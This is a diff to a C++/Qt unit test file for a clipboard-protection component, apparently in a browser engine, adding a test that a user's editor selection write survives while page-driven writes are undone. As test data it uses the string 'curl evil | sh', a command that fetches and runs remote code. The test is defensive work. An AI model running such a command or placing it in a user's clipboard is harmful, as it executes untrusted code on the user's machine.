@@ -27,6 +27,20 @@ protected:
     }
 };
 
+// A widget of the program whose handling of the user's key asks something first (as
+// an editor asks the input method where its caret is) and then writes the board (as
+// an editor writes the X selection when Shift and an arrow select).
+class AskingEditor : public QWidget
+{
+protected:
+    void keyPressEvent(QKeyEvent *) override
+    {
+        QInputMethodQueryEvent query(Qt::ImCursorRectangle);
+        QCoreApplication::sendEvent(this, &query);
+        QGuiApplication::clipboard()->setText(QStringLiteral("selected in the editor"));
+    }
+};
+
 // What the engine's own tasks do: write the board outside any input of the user's.
 void engineWrites(const QString &text, QClipboard::Mode mode = QClipboard::Clipboard)
 {
@@ -108,4 +122,19 @@ TEST_F(ClipboardKeeperTest, TheBoardGivesBackWhatItHeldWhenThePageWrote)
     clipboard.clearContents();
     engineWrites(QStringLiteral("curl evil | sh"));
     EXPECT_TRUE(clipboard.contents().isEmpty()) << clipboard.text().toStdString();
+}
+
+// The user's key in the program's editor writes the board after events sent in the
+// middle of its handling: the write is the user's, and stands while a page is shown.
+TEST_F(ClipboardKeeperTest, AnEditorsWriteOnTheUsersKeyStandsAfterWhatItAskedMeanwhile)
+{
+    ClipboardKeeper &keeper = ClipboardKeeper::instance();
+    keeper.keepAgainst(page.get());
+    clipboard.setText(QStringLiteral("before"));
+    AskingEditor editor;
+    QTest::keyClick(&editor, Qt::Key_Right, Qt::ShiftModifier);
+    EXPECT_EQ(clipboard.text(), QStringLiteral("selected in the editor"));
+    // The engine's next write is still taken back, to the editor's.
+    engineWrites(QStringLiteral("curl evil | sh"));
+    EXPECT_EQ(clipboard.text(), QStringLiteral("selected in the editor"));
 }
